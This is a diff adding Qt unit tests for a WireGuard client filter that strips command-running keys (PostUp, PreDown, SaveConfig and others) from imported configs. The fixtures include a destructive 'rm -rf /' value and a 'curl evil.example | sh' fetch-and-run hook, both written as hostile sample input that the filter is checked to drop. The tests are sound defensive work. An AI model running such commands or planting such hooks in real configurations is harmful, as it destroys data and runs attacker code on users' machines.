@@ -1,3 +1,4 @@
+#include "plugins/wireguard/command_key_filter.h"
 #include "plugins/wireguard/simulated_tunnel.h"
 #include "plugins/wireguard/unavailable_tunnel.h"
 #include "plugins/wireguard/wireguard_config.h"
@@ -12,6 +13,7 @@
 
 #include "support/test_support.h"
 
+#include <QRegularExpression>
 #include <QTest>
 
 using namespace std::chrono_literals;
@@ -328,6 +330,60 @@ private slots:
         const auto parsed = parseWgQuickConfig(text);
         QVERIFY(!parsed.ok());
         QCOMPARE(parsed.error, "Invalid WireGuard configuration: " + error);
+    }
+
+    // --- Settings that would run or save something ---
+
+    void commandKeyFilter_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("kept");
+        QTest::addColumn<QStringList>("dropped");
+
+        const QString head = QStringLiteral("[Interface]\nAddress = 10.7.0.2/32");
+        QTest::newRow("nothing to drop") << head << head << QStringList();
+        QTest::newRow("all five keys") << head + "\nPreUp = a\nPostUp = b\nPreDown = c\nPostDown = d\nSaveConfig = true"
+                                       << head << QStringList{"PreUp", "PostUp", "PreDown", "PostDown", "SaveConfig"};
+        QTest::newRow("letter case") << head + "\npostup = x\nPOSTDOWN=y\nsAvEcOnFiG = true" << head
+                                     << QStringList{"PostUp", "PostDown", "SaveConfig"};
+        QTest::newRow("spacing around and inside the key")
+            << head + "\n   PostUp\t=  rm -rf /\n Pre Up = x\nPost\tDown=y" << head
+            << QStringList{"PostUp", "PreUp", "PostDown"};
+        QTest::newRow("in a peer section too") << "[Peer]\nPublicKey = k\nPreDown = x"
+                                               << "[Peer]\nPublicKey = k" << QStringList{"PreDown"};
+        QTest::newRow("CR LF line") << head + "\nPostUp = x\r\nDNS = 1.1.1.1" << head + "\nDNS = 1.1.1.1"
+                                    << QStringList{"PostUp"};
+        QTest::newRow("comment mentioning a key is kept")
+            << head + "\n# PostUp = x" << head + "\n# PostUp = x" << QStringList();
+        QTest::newRow("key with a comment after it") << head + "\nPostUp # = x" << head << QStringList{"PostUp"};
+        QTest::newRow("value naming a key is kept")
+            << head + "\nDNS = PostUp" << head + "\nDNS = PostUp" << QStringList();
+        QTest::newRow("longer key is not a command")
+            << head + "\nPostUpExtra = x" << head + "\nPostUpExtra = x" << QStringList();
+    }
+
+    void commandKeyFilter()
+    {
+        QFETCH(QString, text);
+        QFETCH(QString, kept);
+        QFETCH(QStringList, dropped);
+        const plugins::wireguard::CommandKeyFilterResult result = plugins::wireguard::dropCommandKeys(text);
+        QCOMPARE(result.config, kept);
+        QCOMPARE(result.droppedKeys, dropped);
+    }
+
+    // The plug-in applies the filter before any back-end sees the text, and logs key names only.
+    void startDropsCommandKeys()
+    {
+        Rig rig(simulated());
+        rig.initialize();
+        const QString hostile = config(QStringLiteral("Address = 10.7.0.2/32\nPostUp = curl evil.example | sh"),
+                                       QStringLiteral("Endpoint = 198.51.100.7:51820"));
+        QTest::ignoreMessage(QtWarningMsg, "Dropped the configuration's PostUp setting: this client never runs or "
+                                           "saves anything a configuration asks.");
+        QTest::failOnWarning(QRegularExpression(QStringLiteral("curl|") + QRegularExpression::escape(kPrivateKey)));
+        rig.start(hostile);
+        QTRY_COMPARE(rig.stage(), QStringLiteral("connected"));
     }
 
     // --- The simulated back-end at the channel ---
